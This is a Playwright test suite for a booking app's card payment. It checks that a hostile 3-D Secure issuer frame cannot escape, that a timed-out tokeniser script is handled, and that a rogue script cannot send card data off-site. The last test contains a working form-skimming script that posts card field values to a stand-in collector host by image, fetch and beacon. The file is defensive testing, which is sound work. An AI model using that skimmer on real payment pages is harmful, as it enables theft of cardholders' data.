// The card payment as an attacker would try it: a hostile issuer's page in the check frame, a
// tokeniser script that never arrives, and a script beside the card boxes sending their values off.
import { test, expect } from './fixtures';
import { shownPage } from './drive';
import { fillCardForm, payByCard, visitorToPayment } from './payment-road';
import { HOSTILE_ISSUER_CARD } from '../standin/data/cards.ts';

test.beforeEach(async ({ page }) => {
  // The stand-in lays its slots out from its own clock: the app's calendar starts on the same day.
  await page.clock.install({ time: new Date() });
});

test("a hostile issuer's page can neither take the app's window, open another, nor reach into the app", async ({
  page,
  openApp,
}) => {
  await openApp();
  await visitorToPayment(page);
  const windows: string[] = [];
  page.context().on('page', (opened) => windows.push(opened.url()));
  const address = page.url().replace(/#.*/, '#bookingServiceRetailPayment3DSecure');
  await payByCard(page, 'Sam Visitor', HOSTILE_ISSUER_CARD);
  await expect.poll(() => shownPage(page)).toBe('bookingServiceRetailPayment3DSecure');
  const frame = page.frameLocator('#frame3DSecure');
  // The issuer's script ran to its end, trying every way out in turn.
  await expect(frame.locator('#tried')).toContainText('form to _top');
  await expect(frame.getByRole('button', { name: 'Approve' })).toBeVisible();
  await page.waitForTimeout(300);
  expect(page.url()).toBe(address);
  expect(await shownPage(page)).toBe('bookingServiceRetailPayment3DSecure');
  expect(windows).toEqual([]);
  expect(await page.evaluate(() => document.body.dataset.issuer)).toBeUndefined();
  // Its own form still works: the check is approved and the booking confirmed.
  await frame.getByRole('button', { name: 'Approve' }).click();
  await expect.poll(() => shownPage(page)).toBe('bookingServiceRetailComplete');
});

test('a tokeniser script that never arrives: after its time-out the payment error, and the cover is down', async ({
  page,
  openApp,
  standin,
}) => {
  // The script's request is held for good: neither answered nor failed.
  await page.route('**/outside/cardgateway/tokeniser.js*', () => undefined);
  await openApp();
  await visitorToPayment(page);
  const scriptAsked = page.waitForRequest(/\/outside\/cardgateway\/tokeniser\.js/);
  await payByCard(page, 'Sam Visitor');
  await scriptAsked;
  await expect(page.locator('#divLoadingAppOverlay')).toBeVisible();
  await page.clock.runFor(39_000);
  await expect(page.locator('#popupErrorSagePay')).toBeHidden();
  await page.clock.runFor(1_000);
  await expect(page.locator('#popupErrorSagePay')).toBeVisible();
  await expect(page.locator('#spanErrorCodeSagePay')).toHaveText(
    'The card payment service is not available just now. Please try again later.',
  );
  await expect(page.locator('#divLoadingAppOverlay')).toBeHidden();
  expect(await standin.requests('ProcessTransaction')).toEqual([]);
});

test('a script of an allowed origin beside the card boxes cannot carry the card values to another site', async ({
  context,
  appUrl,
  standin,
}) => {
  // A page of its own: the policy's refusals are what this test wants, and the shared page fails on them.
  void standin;
  const page = await context.newPage();
  await page.clock.install({ time: new Date() });
  // What reaches the other site; a request the policy blocks never gets this far.
  const outside: string[] = [];
  await page.route('https://collector.example/**', (route) => {
    outside.push(route.request().url());
    return route.fulfill({ body: '' });
  });
  // A script at an address the policy allows (the app's own origin), as a tag or pixel gone bad.
  await page.route(`${appUrl}/outside/bad-tag.js`, (route) =>
    route.fulfill({
      contentType: 'text/javascript',
      body: `(() => {
        const values = Array.from(document.querySelectorAll('[data-card-details]'), (b) => b.value).join('|');
        const to = 'https://collector.example/c?v=' + encodeURIComponent(values);
        const tries = [
          () => (new Image().src = to),
          () => fetch(to, { mode: 'no-cors' }).catch(() => {}),
          () => navigator.sendBeacon(to, values),
        ];
        for (const attempt of tries) try { attempt(); } catch {}
        document.body.dataset.badTagRan = values;
      })();`,
    }),
  );
  await page.goto(`${appUrl}/`);
  await visitorToPayment(page);
  await fillCardForm(page, 'Sam Visitor');
  await page.evaluate((src) => {
    const script = document.createElement('script');
    script.src = src;
    document.head.append(script);
  }, `${appUrl}/outside/bad-tag.js`);
  await expect(page.locator('body')).toHaveAttribute(
    'data-bad-tag-ran',
    'Sam Visitor|4111 1111 1111 1111|12 / 30|123',
  );
  await page.waitForTimeout(300);
  expect(outside).toEqual([]);
  await page.close();
});
